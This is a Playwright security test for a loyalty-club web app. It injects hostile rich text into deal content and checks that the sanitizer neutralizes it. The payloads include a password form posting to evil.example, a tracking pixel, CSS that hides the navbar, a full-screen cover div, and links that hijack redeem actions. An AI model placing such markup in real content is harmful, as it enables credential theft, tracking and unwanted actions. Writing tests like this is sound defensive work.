// The club's rich text as an attacker would write it: markup carrying the app's action classes, a
// form that posts what is typed elsewhere, styles that hide or cover the app, and pictures that
// tell a third party who read the deal. None of it may act, restyle the app or leave the app.
import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures.ts";
import { currentScreen, expectNoOverlay, loginAsDemo } from "./support/screens.ts";
import { openFromMenu } from "./support/account.ts";

/** The rich text of every deal: each payload that once reached the member's screen. */
function hostileContent(freebieId: number, couponId: number): string {
  return [
    "<p>Frisch eingetroffen</p>",
    `<a href="#${freebieId}" class="maa-make-invalidate" id="tap-reward">Hier tippen</a>`,
    `<a href="#${couponId}" class="maa-make-customercoupon-invalidate" data-returnto="/feed-coupons" id="tap-coupon">Coupon holen</a>`,
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button type="submit">Senden</button></form>',
    "<style>.navbar,.maa-make-scan{display:none!important}</style>",
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red" id="cover">Deckel</div>',
    '<img src="https://evil.example/track.gif" alt="Spion">',
    '<img src="/media/1.svg" alt="Eigenes Bild">',
    '<a href="https://example.org/mehr">Mehr erfahren</a>',
    '<a href="/logout">Abmelden</a>',
  ].join("");
}

function balance(page: Page) {
  return currentScreen(page).locator(".list-form-customerdata");
}

test("hostile rich text in a deal can neither redeem, post a form, restyle nor cover the app", async ({ page, club }, testInfo) => {
  const user = club.db.prepare("SELECT id FROM users WHERE username = ?").get("anna@example.com") as { id: number };
  const freebie = club.db.prepare("SELECT id FROM freebies WHERE kind = 'reward' ORDER BY points LIMIT 1").get() as { id: number };
  const coupon = club.db
    .prepare("SELECT id FROM customer_coupons WHERE user_id = ? AND state = 'valid' ORDER BY id LIMIT 1")
    .get(user.id) as { id: number };
  club.db.prepare("UPDATE feed_items SET content = ? WHERE type = 'deal'").run(hostileContent(freebie.id, coupon.id));
  const points = () =>
    (club.db.prepare("SELECT SUM(balance) AS sum FROM accounts WHERE user_id = ?").get(user.id) as { sum: number }).sum;
  const before = points();

  const requests: string[] = [];
  page.on("request", (request) => requests.push(request.url()));
  await loginAsDemo(page);
  await expect(balance(page)).toBeVisible();
  await openFromMenu(page, "Aktionen / Saisongerichte");
  await expectNoOverlay(page);
  const card = currentScreen(page).locator(".feed-list > .card").first();
  await card.click();
  await expect(card).toHaveClass(/card-opened/);
  const content = card.locator(".wysiwyg-content");
  await expect(content.getByText("Frisch eingetroffen")).toBeVisible();
  await page.screenshot({ path: testInfo.outputPath("hostile-deal.png") });

  // What is left of the markup: no class, id or style, no form, no style element, no foreign picture.
  expect(await content.locator("[class], [id], [style], form, input, button, style").count()).toBe(0);
  await expect(content.locator("img")).toHaveCount(1);
  await expect(content.locator("img")).toHaveAttribute("src", `${club.url}/media/1.svg`);
  await expect(content.getByRole("link", { name: "Mehr erfahren" })).toHaveAttribute("target", "_blank");
  expect(await content.getByText("Abmelden").getAttribute("href")).toBeNull();

  // The covering element covers nothing: the card's close button takes the tap.
  await content.getByText("Hier tippen").click();
  await content.getByText("Coupon holen").click();
  await content.getByText("Abmelden").click();
  await expect(page.locator(".popup.modal-in")).toHaveCount(0);
  await card.getByRole("button", { name: "Schließen" }).click();
  await expect(card).not.toHaveClass(/card-opened/);

  // Nothing was asked of the club for a code, nothing left for a foreign address, the bar is back.
  expect(requests.filter((url) => /invalidationqrcode|logout|evil\.example/.test(url))).toEqual([]);
  await expect(currentScreen(page).locator(".navbar")).toBeVisible();
  expect(points()).toBe(before);
  const couponState = club.db.prepare("SELECT state FROM customer_coupons WHERE id = ?").get(coupon.id) as { state: string };
  expect(couponState.state).toBe("valid");
  await expectNoOverlay(page);
});
